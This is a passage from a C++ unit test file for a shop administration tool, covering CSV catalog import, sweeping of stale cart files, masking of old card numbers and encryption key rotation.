  EXPECT_EQ(shop.Read("catalog.dat"), ImportedLine(2) + ImportedLine(3));
}

// What else an export may hold: a UTF-8 byte order mark, bare LF line
// ends, a cell holding a line end (the rows after it keep their own CSV
// line numbers in the report), empty rows, no line end at the end.
TEST(AdminImportCatalog, ReadsTheFormsAnExportTakes) {
  ShopDir desk;
  ShopDir shop;
  shop.Write("bazaro.ini", kImportIni);
  desk.Write("goods.csv",
             "\xEF\xBB\xBFStock No.,Description,Price,Unit\n"
             "a-1,\"two\r\nlines\",\" $7 \",\n"
             ",,,\n"
             "a-2,\"\"\"QUOTED\"\"\", 3.5 ,\"BOX, 10\"\n"
             "a-3,x,\"1,234,567.891\",EA");
  CommandResult run = Import(desk, shop, {"goods.csv"});
  // Reports for the rows that follow a two-line cell use the CSV line numbers. The empty row is
  // counted but not numbered.
  EXPECT_EQ(run.out,
            "goods.csv:2: column 2 (Description): a line end stored as a blank (a catalog record is one line)\n"
            "goods.csv:5: column 2 (Description): a double quote stored as ' (the catalog has no way to hold one)\n"
            "goods.csv: 1 empty row left out\n"
            "wrote catalog.dat: 3 records (0 changed, 3 added, 0 removed)\n");
  EXPECT_EQ(run.exit_code, 0);
  // " $7 " becomes 7, and " 3.5 " becomes 3.5. The empty unit becomes a quoted empty item, and
  // "BOX, 10" keeps its quotes. "1,234,567.891" loses its separators.
  EXPECT_EQ(shop.Read("catalog.dat"),
            "A-1,TWO LINES,7,\"\"\r\nA-2,'QUOTED',3.5,\"BOX, 10\"\r\nA-3,X,1234567.891,EA\r\n");
  EXPECT_EQ(Admin(shop, {"check"}).out, "bazaro.ini, catalog.dat (3 records): no problems\n");
}

// Fields 1 and 2 are upper-cased in the shop's character set, and an
// export in another one is refused rather than stored garbled.
TEST(AdminImportCatalog, UpperCasesInTheShopsCharacterSet) {
  struct Case {
    // bazaro.conf is written only when this is not empty.
    std::string conf;  // bazaro.conf, none when empty
    std::string csv_row;
    std::string out;
    // When this is empty, no catalog.dat may exist after the run and the exit code must be 1.
    std::string catalog;  // empty: none written
  };
  const Case cases[] = {
      {"", "a-1,caf\xe9 cr\xe8me,2,EA", "wrote catalog.dat: 1 record (0 changed, 1 added, 0 removed)\n",
       "A-1,CAF\xc9 CR\xc8ME,2,EA\r\n"},
      {"charset = utf-8\n", "a-1,caf\xc3\xa9 stra\xc3\x9f" "e,2,EA",
       "wrote catalog.dat: 1 record (0 changed, 1 added, 0 removed)\n", "A-1,CAF\xc3\x89 STRA\xc3\x9f" "E,2,EA\r\n"},
      {"charset = utf-8\n", "a-1,caf\xe9,2,EA",
       "goods.csv:2: column 2 (Description): \"caf\xe9\" is no well-formed utf-8, the shop's character set "
       "(bazaro.conf)\nimport-catalog: nothing written\n",
       ""},
  };
  for (const Case& c : cases) {
    ShopDir desk;
    ShopDir shop;
    shop.Write("bazaro.ini", kImportIni);
    if (!c.conf.empty()) shop.Write("bazaro.conf", c.conf);
    desk.Write("goods.csv", "Stock No.,Description,Price,Unit\n" + c.csv_row + "\n");
    CommandResult run = Import(desk, shop, {"goods.csv"});
    EXPECT_EQ(run.out, c.out) << c.csv_row;
    EXPECT_EQ(run.exit_code, c.catalog.empty() ? 1 : 0);
    if (c.catalog.empty()) {
      EXPECT_FALSE(shop.Exists("catalog.dat"));
    } else {
      EXPECT_EQ(shop.Read("catalog.dat"), c.catalog);
      // A catalog written in either character set must pass check.
      EXPECT_EQ(Admin(shop, {"check"}).exit_code, 0) << Admin(shop, {"check"}).out;
    }
  }
}

// Rows that cannot become catalog lines are all named by line and column,
// and nothing is written.
TEST(AdminImportCatalog, NamesEveryRowItCannotConvertAndWritesNothing) {
  struct Case {
    std::string csv;
    std::string out;
  };
  const std::string head = "Stock No.,Description,Price,Unit\n";
  const Case cases[] = {
      {head + "A-1,X,-5,EA\nA-2,Y,0,EA\nA-3,Z,\"1,5\",EA\nA-4,Q,12.5O,EA\nA-5,R,\"$1,0000.00\",EA\nA-6\n"
              "a-1,S,1,EA\n",
       "goods.csv:2: column 3 (Price): \"-5\" is below zero: a price must be above zero\n"
       "goods.csv:3: column 3 (Price): \"0\" is zero: a price must be above zero\n"
       "goods.csv:4: column 3 (Price): \"1,5\" is not a price\n"
       "goods.csv:5: column 3 (Price): \"12.5O\" is not a price\n"
       "goods.csv:6: column 3 (Price): \"$1,0000.00\" is not a price\n"
       "goods.csv:7: column 2 (Description): missing: the row has 1 column\n"
       "goods.csv:7: column 3 (Price): missing: the row has 1 column\n"
       "goods.csv:7: column 4 (Unit): missing: the row has 1 column\n"
       "goods.csv:8: column 1 (Stock No.): stock number \"A-1\" stands on line 2 already\n"
       "import-catalog: nothing written\n"},
      {"Stock No.,Description,Unit,Description\nA-1,X,EA,Y\n",
       "goods.csv:1: column 4 (Description): a second column headed \"Description\", as column 2 is\n"
       "goods.csv:1: no column is headed \"Price\", field 3 of the catalog in bazaro.ini\n"
       "import-catalog: nothing written\n"},
      {head + "A-1,\"X\"x,1,EA\nA-2,\"open,2,EA\n",
       "goods.csv:2: column 2 (Description): \"x\" stands after the closing double quote\n"
       "goods.csv:3: column 2 (Description): the double quote that opens the field is never closed\n"
       "import-catalog: nothing written\n"},
      {head, "goods.csv:1: no rows below the header\nimport-catalog: nothing written\n"},
      {"", "goods.csv:1: no header row: the file is empty\nimport-catalog: nothing written\n"},
  };
  for (const Case& c : cases) {
    ShopDir desk;
    ShopDir shop;
    shop.Write("bazaro.ini", kImportIni);
    shop.Write("catalog.dat", ImportedLine(1));
    desk.Write("goods.csv", c.csv);
    CommandResult run = Import(desk, shop, {"goods.csv"});
    EXPECT_EQ(run.out, c.out) << c.csv;
    EXPECT_EQ(run.exit_code, 1) << c.csv;
    // On any refusal, catalog.dat stays exactly the one line written before.
    EXPECT_EQ(shop.Read("catalog.dat"), ImportedLine(1));
  }
  ShopDir desk;
  ShopDir shop;
  shop.Write("bazaro.ini", kImportIni);
  // A CSV file that cannot be read is exit 2, and the message names the file. The same exit code
  // follows when no file or two files are given.
  CommandResult missing = Import(desk, shop, {"nothere.csv"});
  EXPECT_EQ(missing.exit_code, 2);
  EXPECT_NE(missing.err.find("nothere.csv"), std::string::npos);
  EXPECT_EQ(Import(desk, shop, {}).exit_code, 2);
  EXPECT_EQ(Import(desk, shop, {"a.csv", "b.csv"}).exit_code, 2);
  // This shop had no catalog, and none of these failed runs made one.
  EXPECT_FALSE(shop.Exists("catalog.dat"));
}

// --- sweep ---------------------------------------------------------------

// Sets a file's modification time to `seconds` ago.
void Age(const ShopDir& shop, const std::string& name, long seconds) {
  // utimensat takes the access time first and the modification time second. Both are set to whole
  // seconds before now.
  struct timespec times[2];
  times[0].tv_sec = times[1].tv_sec = std::time(nullptr) - seconds;
  times[0].tv_nsec = times[1].tv_nsec = 0;
  // ASSERT in a helper that returns void ends only the helper, so the caller goes on after a
  // failure.
  ASSERT_EQ(utimensat(AT_FDCWD, shop.PathOf(name).c_str(), times, 0), 0) << name;
}

constexpr long kHour = 60 * 60;
constexpr long kDay = 24 * kHour;

// A shop whose every file is old: only what the sweep may touch goes.
void WriteSweepShop(const ShopDir& shop) {
  // A catalog whose name looks like a caller's cart.
  shop.Write("bazaro.ini", Lines({"\"http://shop.example/bazaro.htm\"", "admin@shop.example", "0-000-000-0000",
                                  "cafe.txt", "3", "Stock#", "Description", "Price", "0"}));
  shop.Write("cafe.txt", Lines({"\"AB-100\",\"WIDGET\",\"2.50\""}));
  shop.Write("notfound.log", Lines({"\"NOTHING\""}));
  shop.Write("bazaro.key", std::string(32, 'k'));
  shop.Write("681020-1.ord", "order");
  shop.Write("0001.ORD", "order");
  // Idle callers: everything old.
  for (const std::string name : {"681020.txt", "681020.bad", "681020.lck", "0001.bad", "0101.lck"}) {
    shop.Write(name, name.find(".lck") != std::string::npos ? "" : "\"1\"\r\n");
  }
  // Active callers: a recent cart, or a recent attempt file.
  for (const std::string name : {"1020.txt", "1020.lck", "2020.txt", "2020.bad"}) shop.Write(name, "\"1\"\r\n");
  // Left by crashes long ago, and by a request still running.
  shop.Write("681020.txt.Ab12Cd.tmp", "");
  shop.Write("bazaro.key.Qw12Er", "");
  shop.Write("681020-order.Xy34Zw.tmp", "");
  // Every file is made 3 days and an hour old first. The three lines after it then make some files
  // younger, so their order after this loop matters.
  for (const std::string& name : shop.List()) Age(shop, name, 3 * kDay + kHour);
  Age(shop, "1020.txt", kHour);
  Age(shop, "2020.bad", kDay);
  // Ten minutes old, as a temporary of a request still running would be.
  Age(shop, "681020-order.Xy34Zw.tmp", 10 * 60);
}

TEST(AdminSweep, RemovesOnlyWhatIdleCallersAndCrashesLeft) {
  ShopDir shop;
  WriteSweepShop(shop);
  std::vector<std::string> before = shop.List();
  const std::string removed =
      "681020.txt.Ab12Cd.tmp\nbazaro.key.Qw12Er\n0001.bad\n0101.lck\n681020.txt\n681020.bad\n681020.lck\n";

  CommandResult dry = Admin(shop, {"sweep", "--days", "3", "--dry-run"});
  EXPECT_EQ(dry.out, removed);
  EXPECT_EQ(dry.exit_code, 0);
  // A dry run may not take the lock either, so the folder keeps its exact list.
  EXPECT_EQ(shop.List(), before);  // nothing removed, no lock file made

  CommandResult run = Admin(shop, {"sweep", "--days", "3"});
  EXPECT_EQ(run.out, removed);
  EXPECT_EQ(run.err, "");
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_EQ(shop.List(), (std::vector<std::string>{"0001.ORD", "1020.lck", "1020.txt", "2020.bad", "2020.txt",
                                                   "681020-1.ord", "681020-order.Xy34Zw.tmp", "bazaro.ini",
                                                   "bazaro.key", "cafe.txt", "notfound.log"}));

  // A second sweep finds nothing left.
  EXPECT_EQ(Admin(shop, {"sweep", "--days", "3"}).out, "");
  // With 0 days the active callers go too. The ten-minute temporary is still kept, so the days do
  // not govern temporaries.
  CommandResult younger = Admin(shop, {"sweep", "--days", "0"});
  EXPECT_EQ(younger.out, "1020.txt\n1020.lck\n2020.txt\n2020.bad\n");
}

TEST(AdminSweep, KeepsCallersYoungerThanTheDays) {
  ShopDir shop;
  WriteSweepShop(shop);
  CommandResult run = Admin(shop, {"sweep", "--days", "4"});
  // Under 4 days the crash leftovers and 0101.lck, a lock with no cart or attempt file beside it,
  // are removed. 0001.bad and 681020's files, 3 days and an hour old, are kept.
  EXPECT_EQ(run.out, "681020.txt.Ab12Cd.tmp\nbazaro.key.Qw12Er\n0101.lck\n");
  EXPECT_TRUE(shop.Exists("681020.txt"));
}

TEST(AdminSweep, RefusesAShopWithoutItsConfiguration) {
  ShopDir shop;
  shop.Write("681020.txt", "\"1\",\"1\"\r\n");
  // Nine days old, well past the day allowed, yet the sweep must keep it.
  Age(shop, "681020.txt", 9 * kDay);
  CommandResult run = Admin(shop, {"sweep", "--days", "1"});
  EXPECT_EQ(run.exit_code, 2);
  // Without bazaro.ini the sweep stops before removing anything.
  EXPECT_EQ(run.err, "bazaro-admin: File not found (bazaro.ini).\n");
  EXPECT_TRUE(shop.Exists("681020.txt"));
}

// Two customers behind one address add items one after another while the
// sweep keeps removing the caller's files whenever they look idle (the
// cart is aged after every addition). A sweep takes the caller's lock and
// removes the lock file only while holding it, so it removes the cart
// between two additions, never inside one, and no two requests ever hold
// the caller's lock at once: of each customer's additions the cart ends
// with the ones after the last removal, with no gap.
TEST(AdminSweep, RacingCartAdditionsLosesNoLine) {
  ShopDir shop;
  std::string catalog;
  // Forty catalog lines, one for each item number the two customers add.
  for (int i = 1; i <= 40; ++i) catalog += "\"AB-" + std::to_string(i) + "\",\"WIDGET\",\"1\"\r\n";
  shop.Write("bazaro.ini", kIni);
  shop.Write("catalog.dat", catalog);

  std::atomic<int> adding{2};
  // Each customer adds 20 items, one at a time. After each addition the cart is made two days old
  // so that the sweep with one day may take it. Every third item also shows the cart, which
  // rewrites it.
  auto customer = [&](int first) {
    for (int item = first; item < first + 20; ++item) {
      Post(shop, "cartplus", "field1=" + std::to_string(item) + "&field2=1");
      struct timespec old[2] = {{std::time(nullptr) - 2 * kDay, 0}, {std::time(nullptr) - 2 * kDay, 0}};
      utimensat(AT_FDCWD, shop.PathOf("681020.txt").c_str(), old, 0);
      if (item % 3 == 0) Get(shop, "cartshow");  // consolidates: rewrites the cart
    }
    --adding;
  };
  std::thread one(customer, 1);
  std::thread two(customer, 21);
  int carts_swept = 0;
  // The main thread sweeps over and over until both customers are done. Each sweep must succeed.
  while (adding > 0) {
    CommandResult run = Admin(shop, {"sweep", "--days", "1"});
    EXPECT_EQ(run.exit_code, 0) << run.err;
    if (run.out.find("681020.txt") != std::string::npos) ++carts_swept;
  }
  one.join();
  two.join();
  // The count of sweeps that took the cart is recorded but checked against nothing, since the
  // timing varies from run to run.
  RecordProperty("carts_swept", carts_swept);

  // Showing the cart rewrites it in one piece before it is read.
  Get(shop, "cartshow");
  // Indexed by item number, 1 to 40; entry 0 is unused.
  std::vector<bool> present(41, false);
  if (shop.Exists("681020.txt")) {
    std::string cart = shop.Read("681020.txt");
    // Each cart line reads "item","quantity". The item lies between the first two quotes, and the
    // search goes on after the line's CR LF. A cart taken by the last sweep leaves every entry
    // false.
    for (size_t at = 0; (at = cart.find("\"", at)) != std::string::npos;) {
      size_t end = cart.find("\"", at + 1);
      int item = std::stoi(cart.substr(at + 1, end - at - 1));
      ASSERT_GE(item, 1);
      ASSERT_LE(item, 40);
      present[static_cast<size_t>(item)] = true;
      at = cart.find("\r\n", end) + 2;  // the quantity is the line's second item
    }
  }
  for (int first : {1, 21}) {
    bool seen = false;
    for (int item = first; item < first + 20; ++item) {
      // Once an item of a customer is present, every later one must be too. For example, items 8
      // to 20 alone pass, while 8 and 10 without 9 fail.
      EXPECT_TRUE(!seen || present[static_cast<size_t>(item)]) << "item " << item << " lost";
      seen = seen || present[static_cast<size_t>(item)];
    }
  }
}

// --- purge-cards ---------------------------------------------------------

TEST(AdminPurgeCards, MasksOldSealedNumbersOnceAndTheSheetShowsThem) {
  ShopDir shop;
  shop.Write("bazaro.ini", kIni);
  shop.Write("catalog.dat", Lines({"\"AB-100\",\"WIDGET\",\"2.50\""}));
  // Stored with blanks, this number is masked to the same length: 15 stars and "1111".
  OrderHeader old_order = Customer(shop, "Jane Roe", "", "4111 1111 1111 1111");
  old_order.posted = "01/02/2020";
  WriteOrder(shop, "681020-1.ord", old_order, 1);
  // The quote stands among the last four characters. The mask keeps the digits 5, 7 and 8 and
  // shows the quote as "*", giving "****5*78".
  OrderHeader quoted = Customer(shop, "Al", "", "12345\"78");  // a quote among the last four
  quoted.posted = "12/31/2019";
  WriteOrder(shop, "681020-2.ord", quoted, 0);
  // An order with no number has nothing to mask and is not listed.
  OrderHeader no_number = Customer(shop, "Bo", "", "");
  no_number.posted = "01/02/2020";
  WriteOrder(shop, "681020-3.ord", no_number, 1);
  WriteOrder(shop, "681020-4.ord", Customer(shop, "New", "", "5500000000000004"), 1);
  OrderHeader today = Customer(shop, "Today", "", "5500000000000004");
  // Only an order posted today is younger than 0 days, so it alone is sealed anew and not masked.
  today.posted = OrderDate(files);
  WriteOrder(shop, "681020-5.ord", today, 1);
  std::vector<std::string> before;
  for (int k = 1; k <= 5; ++k) before.push_back(shop.Read("681020-" + std::to_string(k) + ".ord"));
  // An access mode the purge must keep when it rewrites the order.
  chmod(shop.PathOf("681020-1.ord").c_str(), 0640);

  std::string old_key = shop.Read("bazaro.key");

  // 03/07/2025 is old too with 0 days; only today's order stays sealed,
  // sealed anew under a new key: the key that sealed the masked numbers is
  // gone.
  CommandResult run = Admin(shop, {"purge-cards", "--days", "0"});
  EXPECT_EQ(run.out,
            "681020-1.ord\n681020-2.ord\n681020-4.ord\nsealed anew: 681020-5.ord\n"
            "key rotated: the old bazaro.key is gone\n");
  EXPECT_EQ(run.err, "");
  EXPECT_EQ(run.exit_code, 0);

  // Replaces the NUMBER line of the saved bytes with the expected value, so every other byte of
  // the order must stay as it was.
  auto with_number = [](std::string bytes, const std::string& sealed, const std::string& shown) {
    std::string line = "\"NUMBER\",\"" + sealed + "\"\r\n";
    return bytes.replace(bytes.find(line), line.size(), "\"NUMBER\",\"" + shown + "\"\r\n");
  };
  EXPECT_EQ(shop.Read("681020-1.ord"), with_number(before[0], old_order.number, "***************1111"));
  EXPECT_EQ(shop.Read("681020-2.ord"), with_number(before[1], quoted.number, "****5*78"));
  EXPECT_EQ(shop.Read("681020-3.ord"), before[2]);
  std::string resealed = shop.Read("681020-5.ord");
  size_t number_at = resealed.find("\"NUMBER\",\"enc2:");
  ASSERT_NE(number_at, std::string::npos);
  // "\"NUMBER\",\"" is 10 characters, so the sealed value starts 10 characters past where the line
  // begins and runs to the next quote.
  std::string new_number = resealed.substr(number_at + 10, resealed.find('"', number_at + 10) - number_at - 10);
  EXPECT_EQ(resealed, with_number(before[4], today.number, new_number));
  // The key itself changed, and the rotation's ".next" file is gone.
  EXPECT_NE(shop.Read("bazaro.key"), old_key);
  EXPECT_FALSE(shop.Exists("bazaro.key.next"));
  struct stat st;
  ASSERT_EQ(stat(shop.PathOf("681020-1.ord").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0640u);  // the order keeps its access rights

  // A second run changes nothing.
  std::string first = shop.Read("681020-1.ord");
  // Masked numbers are not masked again, and today's order has no old number left to seal anew.
  EXPECT_EQ(Admin(shop, {"purge-cards", "--days", "0"}).out, "");
  EXPECT_EQ(shop.Read("681020-1.ord"), first);
  // No temporary file left: the orders, bazaro.ini, the catalog, the key
  // and the two lock files of the key's use and its rotation.
  EXPECT_EQ(shop.List().size(), 10u);

  // The order desk shows the masked number as it stands.
  std::string sheet = Post(shop, "ordsheet", "field1=681020-1.ord", {{"REMOTE_USER", "clerk"}}).out;
  // field12 of the order sheet shows the masked number as stored.
  EXPECT_NE(sheet.find("name=\"field12\" size=30 value=\"***************1111\">"), std::string::npos) << sheet;
  std::string fresh = Post(shop, "ordsheet", "field1=681020-5.ord", {{"REMOTE_USER", "clerk"}}).out;
  // Today's order still opens under the new key, so the sheet shows its full number.
  EXPECT_NE(fresh.find("value=\"5500000000000004\">"), std::string::npos);
}

// An order stored before numbers were sealed holds its number in the clear:
// an old one is masked too, and a number masked already is left alone.
TEST(AdminPurgeCards, MasksOldNumbersStoredInTheClear) {
  ShopDir shop;
  shop.Write("bazaro.ini", kIni);
  shop.Write("catalog.dat", Lines({"\"AB-100\",\"WIDGET\",\"2.50\""}));
  OrderHeader clear = Customer(shop, "Jane Roe", "", "");
  clear.posted = "01/02/2020";
  clear.number = "4111111111111111";
  WriteOrder(shop, "681020-1.ord", clear, 1);
  OrderHeader masked = clear;
  // A number already masked, 12 stars and the last four, is left byte for byte.
  masked.number = "************1111";
  WriteOrder(shop, "681020-2.ord", masked, 1);
  std::string before = shop.Read("681020-1.ord");
  std::string masked_before = shop.Read("681020-2.ord");

  CommandResult run = Admin(shop, {"purge-cards", "--days", "30"});
  // Only the first line of the output is checked; what may follow it is left open.
  EXPECT_EQ(run.out.substr(0, run.out.find('\n') + 1), "681020-1.ord\n");
  EXPECT_EQ(run.exit_code, 0) << run.err;
  std::string line = "\"NUMBER\",\"4111111111111111\"\r\n";
  // A number in the clear is masked to 12 stars and "1111", the same length as before.
  EXPECT_EQ(shop.Read("681020-1.ord"),
            before.replace(before.find(line), line.size(), "\"NUMBER\",\"************1111\"\r\n"));
  EXPECT_EQ(shop.Read("681020-2.ord"), masked_before);
}

TEST(AdminPurgeCards, LeavesWhatItCannotReadAndSaysSo) {
  ShopDir shop;
  OrderHeader foreign = Customer(shop, "Jane Roe", "", "4111111111111111");
  foreign.posted = "01/02/2020";
  // A number sealed with another key, which bazaro.key cannot open.
  foreign.number = SealCardNumber(files, "4111111111111111", shop.PathOf("other.key"));
  WriteOrder(shop, "681020-1.ord", foreign, 1);
  OrderHeader undated = Customer(shop, "Bo", "", "4111111111111111");
  // A date not written as MM/DD/YYYY, so its age cannot be told.
  undated.posted = "2020-01-02";
  WriteOrder(shop, "681020-2.ord", undated, 1);
  std::string one = shop.Read("681020-1.ord");
  std::string two = shop.Read("681020-2.ord");
  CommandResult run = Admin(shop, {"purge-cards", "--days", "30"});
  EXPECT_EQ(run.out, "");
  // Each order the purge cannot read is named on stderr and left unchanged. The run then exits 2,
  // having changed nothing.
  EXPECT_EQ(run.err,
            "bazaro-admin: 681020-1.ord: the card number does not open with bazaro.key; the order is left as it is\n"
            "bazaro-admin: 681020-2.ord: the POSTED date \"2020-01-02\" is not MM/DD/YYYY; the order is left as it "
            "is\n");
  EXPECT_EQ(run.exit_code, 2);
  EXPECT_EQ(shop.Read("681020-1.ord"), one);
  EXPECT_EQ(shop.Read("681020-2.ord"), two);
}

// --- make-key, rekey ------------------------------------------------------

TEST(AdminKeys, MakeKeyMakesTheOwnersKeyOnceAndRefusesAPlantedOne) {
  ShopDir shop;
  CommandResult made = Admin(shop, {"make-key"});
  // The output line is 22 characters of prefix, a 16-digit hex id and a line end, 39 in all.
  EXPECT_TRUE(made.out.starts_with("bazaro.key: made, key ")) << made.out;
  EXPECT_EQ(made.out.size(), 39u) << made.out;  // the id: 16 hex digits
  EXPECT_EQ(made.exit_code, 0);
  struct stat st;
  ASSERT_EQ(stat(shop.PathOf("bazaro.key").c_str(), &st), 0);
  // Only the owner may read or write the key, and it holds 32 bytes.
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  EXPECT_EQ(st.st_size, 32);
  const std::string key = shop.Read("bazaro.key");
  CommandResult again = Admin(shop, {"make-key"});
  // A second run keeps the key and reports it as present, with the same id.
  EXPECT_EQ(again.out, "bazaro.key: present, key " + made.out.substr(22));
  // Sealed numbers name the key by that id.
  std::string id = made.out.substr(22, 16);
  // A sealed number opens with "enc2:", then the key's id, then ":".
  EXPECT_TRUE(SealCardNumber(files, "4111", shop.PathOf("bazaro.key")).starts_with("enc2:" + id + ":"));
  EXPECT_EQ(shop.Read("bazaro.key"), key);

  // A key that others may read counts as planted. make-key refuses it and leaves its bytes alone.
  chmod(shop.PathOf("bazaro.key").c_str(), 0644);
  CommandResult planted = Admin(shop, {"make-key"});
  EXPECT_EQ(planted.exit_code, 2);
  EXPECT_NE(planted.err.find("Permission denied (bazaro.key)"), std::string::npos) << planted.err;
  EXPECT_EQ(shop.Read("bazaro.key"), key);

  // No key made while an order holds a number sealed with a lost one.
  ShopDir lost;
  WriteOrder(lost, "681020-1.ord", Customer(lost, "Jane Roe", "", "4111111111111111"), 1);
  // The order's number was sealed with the key now removed, so a new key would leave that number
  // unreadable.
  lost.Remove("bazaro.key");
  CommandResult refused = Admin(lost, {"make-key"});
  EXPECT_EQ(refused.exit_code, 2);
  EXPECT_NE(refused.err.find("File not found (bazaro.key)"), std::string::npos) << refused.err;
  EXPECT_FALSE(lost.Exists("bazaro.key"));
}

// An order in flight when the rotation starts (its number sealed with the
// old key, the order not yet stored): the rotation waits for it and seals
// it anew, and the sheet reads every number afterwards.
TEST(AdminKeys, RekeyWaitsForAnOrderInFlightAndSealsEveryNumberAnew) {
  ShopDir shop;
  AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\""})).WriteTo(shop);
  // The first order as stored before keys were rotated: "enc:" and the box
  // alone, without the key's id. The sheet reads it.
  OrderHeader legacy = Customer(shop, "Jane Roe", "", "4111111111111111");
  // Keeps only what follows the last ":" of a new sealing and puts "enc:" in front of it, the form
  // stored before numbers named their key.
  legacy.number = "enc:" + legacy.number.substr(legacy.number.rfind(':') + 1);
  WriteOrder(shop, "681020-1.ord", legacy, 1);
  EXPECT_NE(Post(shop, "ordsheet", "field1=681020-1.ord", {{"REMOTE_USER", "clerk"}}).out.find(
                "value=\"4111111111111111\">"),
            std::string::npos);
  const std::string old_key = shop.Read("bazaro.key");

  // Holds the current key in use, as an order being stored does. Constructed in place, it is
  // released by reset below.
  std::optional<CardKeyInUse> in_flight(std::in_place, files, shop.PathOf("bazaro.key"));
  // Sealed now, with the key that the rotation is about to replace.
  OrderHeader late = Customer(shop, "Late", "", "5500000000000004");
  CommandResult run;
  std::atomic<bool> done{false};
  std::thread rekey([&] {
    run = Admin(shop, {"rekey"});
    done = true;
  });
  // Waits up to 500 × 10 ms for the rotation to make bazaro.key.next, then 200 ms more. If the
  // rotation ended in that time, it did not wait for the key in use.
  for (int i = 0; i < 500 && !shop.Exists("bazaro.key.next"); ++i) usleep(10000);
  usleep(200000);
  EXPECT_FALSE(done) << "the rotation did not wait for the order in flight";
  // The late order is stored while the rotation still waits, so the rotation must find it and seal
  // it anew.
  WriteOrder(shop, "681020-2.ord", late, 1);
  // Ends the use of the key. Only after this may the rotation finish.
  in_flight.reset();
  rekey.join();

  EXPECT_EQ(run.exit_code, 0) << run.err;
  EXPECT_EQ(run.err, "");
  EXPECT_NE(run.out.find("sealed anew: 681020-1.ord\n"), std::string::npos) << run.out;
  EXPECT_NE(run.out.find("sealed anew: 681020-2.ord\n"), std::string::npos) << run.out;
  EXPECT_FALSE(shop.Exists("bazaro.key.next"));
  EXPECT_NE(shop.Read("bazaro.key"), old_key);
  for (const auto& [file, number] : {std::pair<std::string, std::string>{"681020-1.ord", "4111111111111111"},
                                     {"681020-2.ord", "5500000000000004"}}) {
    // No number is left in the old "enc:" form, and the sheet opens both numbers under the new
    // key.
    EXPECT_EQ(shop.Read(file).find("\"NUMBER\",\"enc:"), std::string::npos);
    std::string sheet = Post(shop, "ordsheet", "field1=" + file, {{"REMOTE_USER", "clerk"}}).out;
    EXPECT_NE(sheet.find("value=\"" + number + "\">"), std::string::npos) << file << sheet;
  }
  // A second rotation has nothing left over from the first.
  CommandResult second = Admin(shop, {"rekey"});
  EXPECT_EQ(second.exit_code, 0) << second.err;
}

}  // namespace
}  // namespace bazaro::testing
